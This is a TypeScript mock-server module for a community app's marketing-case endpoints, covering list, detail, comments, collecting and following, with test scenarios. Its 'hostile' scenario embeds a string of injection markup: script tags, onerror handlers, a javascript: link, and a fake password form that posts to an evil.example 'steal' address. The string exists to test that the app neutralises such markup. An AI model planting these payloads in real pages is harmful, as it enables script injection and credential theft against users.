/**
 * The marketing cases on the community interface: industries, the case list and detail, the read and
 * share counts, the case comments, collecting a case and following its author. They live in the
 * community state (fixtures/community.json, `stateOf(request, 'community')`): `industries`, `authors`
 * (by community user id), `cases`, `follows` (community user id → the ids they follow), `collects`
 * (openid → case ids) and the case comments under `comments["2"]` (the add endpoint of the community
 * serves both channels).
 *
 * Values arrive in the query (POST sends no body). The asking user is named by `openid`; a write with an
 * empty or unknown `openid` is refused with `code` 1. A list read without one (a signed-out search) shows
 * nobody's follow or collect state. Picture paths of the seed are made absolute on the request's origin.
 *
 * Scenarios (endpoint names "brv-mate/<path>"): business/list "no-all", "empty", "failed"; user/mkcase/list
 * "exact-5", "empty", "failed"; user/mkcase/detail "failed", "hostile"; user/mkcase/comment/list "ten",
 * "none", "failed"; user/mkcase/collect/modify and user/follow/modify "failed".
 */
import type { FastifyInstance, FastifyRequest } from 'fastify'
import type { ServerOptions } from '../app'
import { mate, mateFail, pick, declareScenarios, stateOf, worldOf, own, put } from '../lib'

export interface MarketingCase {
  id: number
  channel: number | string
  publisherId: number | string
  menuId: number | string
  business: string
  title: string
  content: string
  contentTxt: string
  /** Picture paths joined by ",". */
  pictures: string
  auditTime: string
  location: string
  status: number | string
  readNum: number | string
  shareNum: number | string
  cmtNum: number | string
  colNum: number | string
  del: number | string
}

interface CaseComment {
  avatarUrl: string
  nickName: string
  content: string
  createTime: string
}

export interface MarketingState {
  industries: { id: number; business: string; imgPath: string }[]
  authors: Record<string, { nickName: string; avatarUrl: string }>
  cases: MarketingCase[]
  follows: Record<string, (number | string)[]>
  collects: Record<string, (number | string)[]>
  comments: Record<string, Record<string, CaseComment[]>>
}

interface CommunityUsers {
  byUnionid: Record<string, { openid?: string; id?: number | string }>
}

declareScenarios('brv-mate/business/list', ['no-all', 'empty', 'failed'])
declareScenarios('brv-mate/user/mkcase/list', ['exact-5', 'empty', 'failed'])
declareScenarios('brv-mate/user/mkcase/detail', ['failed', 'hostile'])
declareScenarios('brv-mate/user/mkcase/comment/list', ['ten', 'none', 'failed'])
declareScenarios('brv-mate/user/mkcase/collect/modify', ['failed'])
declareScenarios('brv-mate/user/follow/modify', ['failed'])

/** What the "hostile" detail carries in its body: every kind of markup the app must not let act. */
export const HOSTILE_CONTENT = [
  '<p>正文开始</p>',
  '<script>window.__hostile = 1</script>',
  '<img src="/brv-imgs/community/post-1.jpg" onerror="window.__hostile = 2" onload="window.__hostile = 3">',
  '<style>body { display: none }</style>',
  '<form action="https://evil.example/steal"><input type="password" name="pwd"><button>登录</button></form>',
  '<div style="position: fixed; inset: 0; z-index: 99999; background: red; color: #fff">全屏遮罩</div>',
  '<a href="javascript:window.__hostile = 4">点我</a>',
  '<img src="https://evil.example/track.png" alt="外站图片">',
  '<p>正文结束</p>',
].join('')

const marketingOf = (request: FastifyRequest) => stateOf<MarketingState>(request, 'community')
const queryOf = (request: FastifyRequest) => (request.query ?? {}) as Record<string, unknown>
const text = (v: unknown) => (v === undefined || v === null ? '' : String(v))
const num = (v: unknown) => {
  const n = Number(v)
  return Number.isFinite(n) ? n : 0
}
const same = (a: unknown, b: unknown) => text(a) !== '' && text(a) === text(b)

/** The community user id of an openid of this world; "" for an empty or unknown one. */
function viewerId(request: FastifyRequest, openid: string): string {
  if (!openid) return ''
  const users = (worldOf(request).data.communityUsers as CommunityUsers | undefined)?.byUnionid ?? {}
  const user = Object.values(users).find((u) => u.openid === openid)
  return user ? text(user.id) : ''
}

function origin(request: FastifyRequest): string {
  return `${request.protocol}://${request.headers.host ?? request.host}`
}

function absolute(request: FastifyRequest, path: unknown): string {
  const p = text(path)
  return p.startsWith('/') ? origin(request) + p : p
}

export function findCase(state: MarketingState, id: unknown): MarketingCase | undefined {
  return state.cases.find((c) => same(c.id, id))
}

const follows = (state: MarketingState, who: string, whom: unknown) =>
  who !== '' && (own(state.follows, who) ?? []).some((x) => same(x, whom))
const collected = (state: MarketingState, openid: string, id: unknown) =>
  openid !== '' && (own(state.collects, openid) ?? []).some((x) => same(x, id))

/** The author half of a case: name, picture, the official author's case count and the follow pair. */
function authorView(request: FastifyRequest, state: MarketingState, c: MarketingCase, viewer: string) {
  const author = own(state.authors, text(c.publisherId)) ?? { nickName: '', avatarUrl: '' }
  return {
    id: c.publisherId,
    publisherId: c.publisherId,
    nickName: author.nickName,
    avatarUrl: absolute(request, author.avatarUrl),
    caseNum: state.cases.filter((x) => same(x.publisherId, c.publisherId)).length,
    isFollow: follows(state, viewer, c.publisherId) ? 1 : 0,
    isFollowed: follows(state, text(c.publisherId), viewer) ? 1 : 0,
  }
}

/** The case half: absolute picture addresses and the asking user's collect state. */
function caseView(request: FastifyRequest, state: MarketingState, c: MarketingCase, openid: string) {
  const { menuId: _menu, ...rest } = c
  return {
    ...rest,
    pictures: c.pictures
      .split(',')
      .filter((p) => p !== '')
      .map((p) => absolute(request, p))
      .join(','),
    collected: collected(state, openid, c.id) ? 1 : 0,
  }
}

/** A case as the list sends it: both halves in one record, the case's own `id` on top. */
function listView(request: FastifyRequest, state: MarketingState, c: MarketingCase, openid: string, viewer: string) {
  return { ...authorView(request, state, c, viewer), ...caseView(request, state, c, openid) }
}

/** Runs a write for a known community user; an empty or unknown openid is refused. */
function asUser<R>(request: FastifyRequest, run: (openid: string, viewer: string) => R) {
  const openid = text(queryOf(request).openid)
  const viewer = viewerId(request, openid)
  if (!viewer) return mateFail(1, '用户不存在')
  return run(openid, viewer)
}

/** The read or share count of `numopt` (registered beside the other mixin endpoints). */
export function countCase(request: FastifyRequest) {
  const q = queryOf(request)
  return asUser(request, () => {
    const opt = text(q.opt)
    if (opt !== 'READ' && opt !== 'SHARE') return mateFail(1, '不支持的操作')
    const found = findCase(marketingOf(request), q.caseId)
    if (!found) return mateFail(1, '案例不存在')
    if (opt === 'READ') found.readNum = num(found.readNum) + 1
    else found.shareNum = num(found.shareNum) + 1
    return mate({ id: found.id, readNum: found.readNum, shareNum: found.shareNum })
  })
}

/** A comment on a case (channel 2) raises its count; false when there is no such case. */
export function countCaseComment(request: FastifyRequest, caseId: unknown): boolean {
  const found = findCase(marketingOf(request), caseId)
  if (!found) return false
  found.cmtNum = num(found.cmtNum) + 1
  return true
}

const flip = (list: (number | string)[], id: unknown, on: boolean) => {
  const rest = list.filter((x) => !same(x, id))
  return on ? [...rest, id as number | string] : rest
}

export default function (app: FastifyInstance, _opts: ServerOptions) {
  app.post('/brv-mate/app/business/list', async (request) => {
    const state = marketingOf(request)
    const answer = (rows: MarketingState['industries']) => mate(rows.map((r) => ({ ...r, imgPath: absolute(request, r.imgPath) })))
    return pick<unknown>(
      request,
      'brv-mate/business/list',
      {
        'no-all': () => answer(state.industries.filter((r) => r.business !== '全部')),
        empty: () => answer([]),
        failed: () => mateFail(1, '行业获取失败'),
      },
      () => answer(state.industries),
    )
  })

  app.post('/brv-mate/app/user/mkcase/list', async (request) => {
    const q = queryOf(request)
    const state = marketingOf(request)
    const openid = text(q.openid)
    const viewer = viewerId(request, openid)
    const page = Math.max(1, Math.floor(num(q.page)) || 1)
    const limit = Math.max(1, Math.floor(num(q.limit)) || 5)
    const word = text(q.search)
    const matching = state.cases.filter(
      (c) =>
        (text(q.menuId) === '' || same(c.menuId, q.menuId)) &&
        (text(q.business) === '' || c.business === text(q.business)) &&
        (text(q.userId) === '' || same(c.publisherId, q.userId)) &&
        (word === '' || c.title.includes(word) || c.contentTxt.includes(word) || c.business.includes(word)),
    )
    const answer = (all: MarketingCase[]) =>
      mate({
        list: all.slice((page - 1) * limit, page * limit).map((c) => listView(request, state, c, openid, viewer)),
        count: all.length,
      })
    return pick<unknown>(
      request,
      'brv-mate/user/mkcase/list',
      {
        'exact-5': () => answer(matching.slice(0, 5)),
        empty: () => answer([]),
        failed: () => mateFail(1, '案例获取失败'),
      },
      () => answer(matching),
    )
  })

  app.post('/brv-mate/app/user/mkcase/detail', async (request) => {
    const q = queryOf(request)
    const state = marketingOf(request)
    const openid = text(q.openid)
    const viewer = viewerId(request, openid)
    const answer = (c: MarketingCase | undefined) =>
      c ? mate({ case: caseView(request, state, c, openid), user: authorView(request, state, c, viewer) }) : mateFail(1, '案例不存在')
    return pick<unknown>(
      request,
      'brv-mate/user/mkcase/detail',
      {
        failed: () => mateFail(1, '详情获取失败'),
        hostile: () => {
          const c = findCase(state, q.caseId) ?? state.cases[0]
          return answer({ ...c, channel: 1, content: HOSTILE_CONTENT })
        },
      },
      () => answer(findCase(state, q.caseId)),
    )
  })

  app.post('/brv-mate/app/user/mkcase/comment/list', async (request) => {
    const q = queryOf(request)
    const state = marketingOf(request)
    const page = Math.max(1, Math.floor(num(q.page)) || 1)
    const limit = Math.max(1, Math.floor(num(q.limit)) || 10)
    const all = own(own(state.comments, '2'), text(q.ownerId)) ?? []
    const answer = (rows: CaseComment[]) =>
      mate({
        list: rows.slice((page - 1) * limit, page * limit).map((c) => ({ ...c, avatarUrl: absolute(request, c.avatarUrl) })),
        count: rows.length,
      })
    return pick<unknown>(
      request,
      'brv-mate/user/mkcase/comment/list',
      { ten: () => answer(all.slice(0, 10)), none: () => answer([]), failed: () => mateFail(1, '评论获取失败') },
      () => answer(all),
    )
  })

  app.post('/brv-mate/app/user/mkcase/collect/modify', async (request) => {
    const q = queryOf(request)
    const state = marketingOf(request)
    return pick<unknown>(request, 'brv-mate/user/mkcase/collect/modify', { failed: () => mateFail(1, '收藏失败') }, () =>
      asUser(request, (openid) => {
        const found = findCase(state, q.caseId)
        if (!found) return mateFail(1, '案例不存在')
        const want = text(q.type) === '1'
        if (want === collected(state, openid, found.id)) return mate(null)
        put(state.collects, openid, flip(own(state.collects, openid) ?? [], found.id, want))
        found.colNum = Math.max(0, num(found.colNum) + (want ? 1 : -1))
        return mate(null)
      }),
    )
  })

  app.post('/brv-mate/app/user/follow/modify', async (request) => {
    const q = queryOf(request)
    const state = marketingOf(request)
    return pick<unknown>(request, 'brv-mate/user/follow/modify', { failed: () => mateFail(1, '关注失败') }, () =>
      asUser(request, (_openid, viewer) => {
        const toId = text(q.toId)
        if (!toId || !own(state.authors, toId)) return mateFail(1, '用户不存在')
        if (same(toId, viewer)) return mateFail(1, '不能关注自己')
        put(state.follows, viewer, flip(own(state.follows, viewer) ?? [], num(toId), text(q.type) === '1'))
        return mate(null)
      }),
    )
  })
}
